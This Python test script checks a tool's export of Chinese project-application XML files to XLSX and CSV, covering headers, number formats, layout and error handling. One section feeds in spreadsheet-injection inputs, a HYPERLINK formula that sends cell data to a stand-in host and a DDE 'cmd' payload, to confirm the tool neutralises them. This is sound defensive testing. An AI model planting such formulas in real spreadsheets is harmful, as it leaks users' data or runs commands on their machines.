#!/usr/bin/env python3
"""The command `Quorvel --table` end to end: exports the fixtures to XLSX and CSV and reads both back
with openpyxl and Python's csv, cell by cell, as a spreadsheet user would see them.

Usage: check_table.py QUORVEL_BINARY TEMPLATE FIXTURE_FOLDER
"""
import csv
import datetime
import os
import shutil
import subprocess
import sys
import tempfile
import xml.etree.ElementTree as ET

import openpyxl

binary, template, folders = sys.argv[1:4]
failures = []


def check(condition, what):
    if not condition:
        failures.append(what)


def run(*args, cwd=None, exe=binary):
    return subprocess.run([exe, "--table", *args], capture_output=True, text=True, cwd=cwd,
                          env=dict(os.environ, LC_ALL="C.UTF-8"), timeout=120)


def fixture(name):
    return os.path.join(folders, name)


# The columns in the table's order (the record names, as the sheet "记录名" and the CSV's second
# header row give them).
NAMES = ["itemName", "itemTakeDept", "applyTime", "artMan", "itemPrincipal", "principalTel",
         "principalPhone", "principalEmail", "principalFax", "industry", "Otherindustry", "drainage",
         "itemAreaCity.city", "itemAreaCity.county", "itemAreaCity", "sqType", "itemSort", "zxType",
         "invest", "factInvest", "declareBonus", "govInvest", "selfPrepare", "bankProvide",
         "projectReadyDone", "investReadyDone", "projectState", "itemBegainTime", "finishTime",
         "firstPassTime", "researchPassTime", "constructDept", "planProjectName", "licenceId",
         "checkDept", "PreCod", "aftCod", "cleCod", "preSo", "aftSo", "cleSo", "preNh", "aftNh", "cleNh",
         "otherBenefit", "envBenefit", "keyTechnic", "itemContentSize", "itemBackground", "phaseFruit",
         "attach", "pollgovInvest", "protgovInvest", "pollselfPrepare", "protselfPrepare", "path"]
# The header row: the form's wording with its units (a sample of the columns).
CAPTIONS = {
    "itemName": "项目名称", "itemTakeDept": "项目承担单位", "applyTime": "申请年度",
    "constructDept": "施工单位", "itemSort": "项目类别", "zxType": "表类型",
    "invest": "总投资（万元）", "declareBonus": "申请资金（万元）", "govInvest": "政府性投资（万元）",
    "selfPrepare": "自筹（万元）", "pollgovInvest": "政府性投资（点源类）（万元）",
    "projectReadyDone": "已完成工程量（%）", "PreCod": "项目实施前COD排放量（吨/年）",
    "cleCod": "COD消减量（吨/年）", "cleNh": "氨氮削减量（吨/年）", "path": "文件路径",
}
MONEY = ["invest", "factInvest", "declareBonus", "govInvest", "selfPrepare", "bankProvide",
         "pollgovInvest", "protgovInvest", "pollselfPrepare", "protselfPrepare"]
TONNES = ["PreCod", "aftCod", "cleCod", "preSo", "aftSo", "cleSo", "preNh", "aftNh", "cleNh"]
MEMOS = ["otherBenefit", "envBenefit", "keyTechnic", "itemContentSize", "itemBackground", "phaseFruit"]

D = datetime.datetime
# Per file: record -> (XLSX value, XLSX number format or None, CSV text); cells not listed are not checked.
POINT = {
    "applyTime": (2010, "0", "2010"),
    "itemName": ('太湖治理, 一期 "重点"', None, '太湖治理, 一期 "重点"'),
    "principalTel": ("0510-12345678", None, "'0510-12345678"),
    "principalPhone": ("13800000000", None, "'13800000000"),
    "industry": ("污水处理", None, "污水处理"),
    "drainage": ("太湖流域", None, "太湖流域"),
    "itemAreaCity": ("0702", None, "'0702"),
    "itemAreaCity.city": ("扬州", None, "扬州"),
    "itemAreaCity.county": ("宝应县", None, "宝应县"),
    "itemSort": ("点源提标", None, "点源提标"),
    "projectReadyDone": (0.3, "0.0%", "30"),
    "investReadyDone": (0.455, "0.0%", "45.5"),
    "projectState": ("土建施工阶段", None, "土建施工阶段"),
    "invest": (1200.5, "0.00", "1200.50"),
    "factInvest": (7, "0.00", "007"),
    "declareBonus": (80, "0.00", "80.00"),
    "govInvest": (100, "0.00", "100"),
    "selfPrepare": (1100.5, "0.00", "1100.5"),
    "pollgovInvest": (100, "0.00", "100"),
    "protgovInvest": (None, None, ""),
    "keyTechnic": ('第一行\n第二行, 含逗号\n"引号"', None, '第一行\r\n第二行, 含逗号\r\n"引号"'),
    "itemContentSize": ("规模 <大> & 小", None, "规模 <大> & 小"),
    "itemBegainTime": (D(2009, 3, 1), "yyyy-mm-dd", "2009-03-01"),
    "finishTime": (D(2011, 12, 31), "yyyy-mm-dd", "2011-12-31"),
    "zxType": ("点源类", None, "点源类"),
    "sqType": ("节能减排(重点污染排放治理)专项引导资金", None, "节能减排(重点污染排放治理)专项引导资金"),
    "aftCod": (12.345, "0.000", "12.345"),
    "preSo": ("1e3", None, "'1e3"),
    "cleSo": (-2.5, "0.000", "-2.5"),
    "preNh": (0.5, "0.000", ".5"),
    "aftNh": (0, "0.000", "0"),
    "cleNh": (1234567890, "0.000", "1234567890"),
    "licenceId": ("320200000012345", None, "'320200000012345"),
    "PreCod": (15.345, "0.000", "15.345"),
    "attach": ("方案.doc；批文.pdf", None, "方案.doc；批文.pdf"),
}
WELFARE = {
    "applyTime": (2012, "0", "2012"),
    "industry": ("其他", None, "其他"),
    "Otherindustry": ("农业", None, "农业"),
    "drainage": ("淮河流域", None, "淮河流域"),
    "itemAreaCity.city": ("宿迁", None, "宿迁"),
    "itemAreaCity.county": ("泗洪县", None, "泗洪县"),
    "itemSort": ("秸秆污染防治", None, "秸秆污染防治"),
    "projectState": ("征地阶段", None, "征地阶段"),
    "firstPassTime": (D(2011, 5, 6), "yyyy-mm-dd", "2011-05-06"),
    "researchPassTime": ("2011/04/05", None, "'2011/04/05"),
    "itemBegainTime": (None, None, ""),
    "zxType": ("公益类", None, "公益类"),
    "sqType": ("环境保护引导资金", None, "环境保护引导资金"),
    "itemBackground": ("背景\n第二段", None, "背景\r\n第二段"),
    "bankProvide": (0, "0.00", "0.00"),
    "govInvest": (150, "0.00", "150"),
    "selfPrepare": (350, "0.00", "350"),
    "pollgovInvest": (None, None, ""),
    "protgovInvest": (150, "0.00", "150"),
    "protselfPrepare": (350, "0.00", "350"),
    "attach": (None, None, ""),
}
# Written by another program in GB2312, records in another order and other letter cases.
FOREIGN = {
    "itemName": ("淮河污水处理工程", None, "淮河污水处理工程"),
    "drainage": ("淮河流域", None, "淮河流域"),
    "itemAreaCity.city": ("淮安", None, "淮安"),
    "itemAreaCity.county": ("金湖县", None, "金湖县"),
    "itemSort": ("管网工程", None, "管网工程"),
    "projectState": ("征地拆迁阶段", None, "征地拆迁阶段"),
    "declareBonus": (80, "0.00", "80.00"),
    "Otherindustry": ("水产养殖", None, "水产养殖"),
}
ROWS = [(fixture("a/point_source.xml"), POINT), (fixture("b/deep/public_welfare.xml"), WELFARE),
        (fixture("c/foreign_gb2312.xml"), FOREIGN)]
# Path, outcome, the reason's Chinese beginning, and a part of the reader's detail after it.
UNREAD = [(fixture("d/damaged.xml"), "未能读取", "文件已损坏", "（第 "),
          (fixture("e/hostile.xml"), "未能读取", "文件已损坏", "文档类型声明"),
          (fixture("f/other_template.xml"), "已跳过", "不是本模板的申报书", None),
          (fixture("g/settings.xml"), "已跳过", "不是申报书文件", "个子节点"),
          (fixture("h/empty_template.xml"), "已跳过", "空白申报书", None)]
SUMMARY = "读取 3 份申报书，跳过 3 个文件，2 个文件未能读取"

work = tempfile.mkdtemp()
try:
    # XLSX
    xlsx = os.path.join(work, "表格.xlsx")
    result = run(xlsx, folders)
    check(result.returncode == 0, f"xlsx: status {result.returncode}: {result.stderr}")
    check(SUMMARY in result.stdout, f"xlsx: summary line: {result.stdout!r}")
    check(result.stderr == "", f"xlsx: no progress when stderr is no terminal: {result.stderr!r}")
    book = openpyxl.load_workbook(xlsx)
    check(book.sheetnames == ["申报书汇总", "未能读取", "记录名"], f"sheets {book.sheetnames}")
    sheet = book.worksheets[0]
    rows = list(sheet.iter_rows())
    # One header row in the form's wording; the record names on a sheet of their own.
    names = [r[2] for r in list(book.worksheets[2].iter_rows(values_only=True))[1:]]
    check(names == NAMES, f"xlsx: record names {names}")
    header = dict(zip(NAMES, (c.value for c in rows[0])))
    for name, caption in CAPTIONS.items():
        check(header[name] == caption, f"xlsx: header of {name}: {header[name]!r}, not {caption!r}")
    for name in MONEY:
        check(header[name].endswith("（万元）"), f"xlsx: unit of {name}: {header[name]!r}")
    for name in TONNES:
        check(header[name].endswith("（吨/年）"), f"xlsx: unit of {name}: {header[name]!r}")
    check(all(c.font.b and c.alignment.wrap_text for c in rows[0]), "xlsx: header row bold and wrapped")
    # Before, after and reduction of a pollutant side by side.
    for triple in (["PreCod", "aftCod", "cleCod"], ["preSo", "aftSo", "cleSo"], ["preNh", "aftNh", "cleNh"]):
        at = NAMES.index(triple[0])
        check(NAMES[at:at + 3] == triple, f"xlsx: {triple} apart")
    # The filter on the header row, the project and its unit frozen beside the header.
    check(sheet.freeze_panes == "C2", f"xlsx: frozen at {sheet.freeze_panes}")
    check(sheet.auto_filter.ref == f"A1:BD{len(rows)}", f"xlsx: autofilter {sheet.auto_filter.ref}")
    check(len(rows) == 1 + len(ROWS), f"xlsx: {len(rows)} rows")
    # Printing: landscape, every column on the page's width, the header row on every page.
    setup = sheet.page_setup
    check(setup.orientation == "landscape", f"xlsx: orientation {setup.orientation}")
    check(sheet.sheet_properties.pageSetUpPr.fitToPage, "xlsx: not fit to page")
    check(setup.fitToWidth in (None, 1) and setup.fitToHeight == 0,
          f"xlsx: fit to {setup.fitToWidth} x {setup.fitToHeight}")
    check(sheet.print_title_rows == "$1:$1", f"xlsx: repeated rows {sheet.print_title_rows}")
    letter = {name: openpyxl.utils.get_column_letter(i + 1) for i, name in enumerate(NAMES)}
    widths = {k: v.width for k, v in sheet.column_dimensions.items()}
    check(widths.get("A", 0) >= len('太湖治理, 一期 "重点"') + 4, f"xlsx: width of itemName {widths.get('A')}")
    check(widths.get(letter["path"], 0) >= 40, f"xlsx: width of the path {widths.get(letter['path'])}")
    for name in MEMOS:
        check(40 <= widths.get(letter[name], 0) <= 60, f"xlsx: width of memo {name} {widths.get(letter[name])}")
    # The memo of three lines: its row is high enough for them, its cells wrapped and at the top.
    check((sheet.row_dimensions[2].height or 0) >= 3 * 15, f"xlsx: row height {sheet.row_dimensions[2].height}")
    for row, (path, expected) in zip(rows[1:], ROWS):
        cells = dict(zip(NAMES, row))
        base = os.path.basename(path)
        check(cells["path"].value == path, f"xlsx: path {cells['path'].value!r}, not {path!r}")
        for name, cell in cells.items():
            if cell.value is None:
                continue
            check(cell.alignment.vertical == "top", f"xlsx: {base} {name} not top-aligned")
            if isinstance(cell.value, str):
                check(cell.alignment.wrap_text, f"xlsx: {base} {name} not wrapped")
            if name in MONEY and isinstance(cell.value, (int, float)):
                check(cell.number_format == "0.00", f"xlsx: {base} {name}: format {cell.number_format!r}")
            if name in TONNES and isinstance(cell.value, (int, float)):
                check(cell.number_format == "0.000", f"xlsx: {base} {name}: format {cell.number_format!r}")
        for name, cell in cells.items():
            if name == "path":
                continue
            value, number_format, _ = expected.get(name, (cell.value, None, None))
            same = cell.value == value if not isinstance(value, float) else abs((cell.value or 0) - value) < 1e-12
            check(same and type(cell.value) is type(value),
                  f"xlsx: {base} {name}: {cell.value!r}, not {value!r}")
            if number_format:
                check(cell.number_format == number_format,
                      f"xlsx: {base} {name}: format {cell.number_format!r}, not {number_format!r}")
    unread = list(book.worksheets[1].iter_rows(values_only=True))
    check(unread[0] == ("文件路径", "原因", "处理"), f"xlsx: unread header {unread[0]}")
    check(len(unread) == 1 + len(UNREAD), f"xlsx: {len(unread) - 1} unread files")
    for got, (path, outcome, start, detail) in zip(unread[1:], UNREAD):
        check(got[0] == path and got[2] == outcome and got[1].startswith(start), f"xlsx: unread {got}")
        if detail:
            check(detail in got[1], f"xlsx: detail of {path}: {got[1]!r}")

    # What an applicant typed that a spreadsheet would run, and a memo longer than a cell holds.
    hostile = os.path.join(work, "hostile")
    os.mkdir(hostile)
    source = open(fixture("a/point_source.xml"), encoding="utf-8").read()
    formula = '=HYPERLINK("http://example.invalid/?"&A1,"点击")'
    dde = "@SUM(1+1)*cmd|' /C calc'!A0"
    long_memo = "长" * 40000
    text = source.replace('太湖治理, 一期 "重点"', formula.replace("&", "&amp;").replace('"', "&quot;"), 1)
    text = text.replace("<value>张三</value>", "<value>" + dde.replace("'", "&apos;") + "</value>", 1)
    text = text.replace("<value>规模 &lt;大&gt; &amp; 小</value>", "<value>" + long_memo + "</value>", 1)
    check(long_memo in text and "HYPERLINK" in text and "cmd|" in text, "fixture: replacements")
    with open(os.path.join(hostile, "typed.xml"), "w", encoding="utf-8") as f:
        f.write(text)
    out = os.path.join(work, "hostile.xlsx")
    result = run(out, hostile)
    check(result.returncode == 0 and "1 个单元格超长被截断" in result.stdout, f"cut: {result.returncode} {result.stdout!r}")
    book = openpyxl.load_workbook(out)
    cells = dict(zip(NAMES, next(book.worksheets[0].iter_rows(min_row=2))))
    check(cells["itemName"].value == formula and cells["itemName"].data_type == "s",
          f"xlsx: formula text {cells['itemName'].value!r} {cells['itemName'].data_type}")
    memo = cells["itemContentSize"].value
    check(len(memo) == 32767 and memo.startswith("长" * 1000) and memo.endswith("原文共 40000 字）"),
          f"xlsx: cut memo of {len(memo)}: ...{memo[-30:]!r}")
    listed = list(book.worksheets[1].iter_rows(values_only=True))[1:]
    check(len(listed) == 1 and listed[0][2] == "已截断" and "项目主要内容和规模" in listed[0][1], f"xlsx: cut listed {listed}")
    out = os.path.join(work, "hostile.csv")
    check(run(out, hostile).returncode == 0, "csv of typed formulas")
    with open(out, encoding="utf-8-sig", newline="") as f:
        cells = dict(zip(NAMES, list(csv.reader(f))[2]))
    check(cells["itemName"] == "'" + formula, f"csv: formula {cells['itemName']!r}")
    check(cells["artMan"] == "'" + dde, f"csv: DDE {cells['artMan']!r}")
    check(cells["itemContentSize"] == long_memo, "csv: a long memo whole")

    # CSV
    table = os.path.join(work, "表格.csv")
    result = run(table, folders)
    check(result.returncode == 0, f"csv: status {result.returncode}: {result.stderr}")
    check(SUMMARY in result.stdout and "表格-未能读取.csv" in result.stdout, f"csv: summary {result.stdout!r}")
    raw = open(table, "rb").read()
    check(raw.startswith(b"\xef\xbb\xbf"), "csv: no byte-order mark")
    with open(table, encoding="utf-8-sig", newline="") as f:
        rows = list(csv.reader(f))
    check(rows[1] == NAMES, f"csv: record names {rows[1]}")
    check(rows[0] == [c.value for c in openpyxl.load_workbook(xlsx).worksheets[0][1]], "csv: header row as the xlsx's")
    check(len(rows) == 2 + len(ROWS), f"csv: {len(rows)} rows")
    for row, (path, expected) in zip(rows[2:], ROWS):
        cells = dict(zip(NAMES, row))
        check(cells["path"] == path, f"csv: path {cells['path']!r}")
        for name, text in expected.items():
            check(cells[name] == text[2], f"csv: {os.path.basename(path)} {name}: {cells[name]!r}, not {text[2]!r}")
    with open(os.path.join(work, "表格-未能读取.csv"), encoding="utf-8-sig", newline="") as f:
        unread = list(csv.reader(f))
    check(unread[0] == ["文件路径", "原因", "处理"], f"csv: unread header {unread[0]}")
    check([(r[0], r[2]) for r in unread[1:]] == [(p, o) for p, o, _, _ in UNREAD], f"csv: unread {unread[1:]}")

    # An output that cannot be written: a message, status 1, nothing left.
    for name in ("nowhere/t.xlsx", "nowhere/t.csv"):
        result = run(os.path.join(work, name), folders)
        check(result.returncode == 1 and "无法写入" in result.stderr, f"{name}: {result.returncode} {result.stderr!r}")
        check(not os.path.exists(os.path.join(work, "nowhere")), f"{name}: left something")
    result = run()
    check(result.returncode == 2 and "用法：" in result.stderr and "--table" in result.stderr, f"no output: {result.returncode} {result.stderr!r}")

    # Mistakes on the command line. (status, what stderr or stdout says, whether the table is written)
    empty = os.path.join(work, "empty")
    os.mkdir(empty)
    for args, status, says, written in [
        (["t.xlsx", "/no/such/path"], 1, "找不到“/no/such/path”", False),
        (["t.csv", folders, "/no/such/path"], 1, "找不到“/no/such/path”", False),
        (["t.xlsx", empty], 0, "所给的路径中没有 .xml 文件", True),
        (["t.txt", folders], 2, "须以 .xlsx 或 .csv 结尾", False),
    ]:
        out = os.path.join(work, args[0])
        result = run(out, *args[1:])
        what = f"{args}: {result.returncode} {result.stdout!r} {result.stderr!r}"
        check(result.returncode == status and says in result.stdout + result.stderr, what)
        check(os.path.exists(out) == written, f"{what}: table written: {os.path.exists(out)}")
        if os.path.exists(out):
            os.remove(out)

    # No PATH: the saved-files list beside the executable, with the template beside it.
    installed = os.path.join(work, "installed")
    os.mkdir(installed)
    exe = os.path.join(installed, os.path.basename(binary))
    shutil.copy(binary, exe)
    shutil.copy(template, os.path.join(installed, "Quorvel.xml"))
    with open(os.path.join(installed, "SavePath.txt"), "w", encoding="utf-8", newline="") as f:
        f.write(fixture("b/deep/public_welfare.xml") + "\r\n" + os.path.join(work, "gone.xml") + "\r\n"
                + fixture("a/point_source.xml") + "\r\n")
    listed = os.path.join(work, "listed.csv")
    result = run(listed, exe=exe, cwd=work)
    check(result.returncode == 0 and "读取 2 份申报书，跳过 0 个文件，1 个文件未能读取" in result.stdout,
          f"saved list: {result.returncode} {result.stdout!r} {result.stderr!r}")
    with open(listed, encoding="utf-8-sig", newline="") as f:
        paths = [r[-1] for r in list(csv.reader(f))[2:]]
    check(paths == [fixture("a/point_source.xml"), fixture("b/deep/public_welfare.xml")], f"saved list: {paths}")
finally:
    shutil.rmtree(work, ignore_errors=True)

for failure in failures:
    print("FAIL:", failure)
print(f"{'FAILED' if failures else 'PASSED'}: summary table read back")
sys.exit(1 if failures else 0)
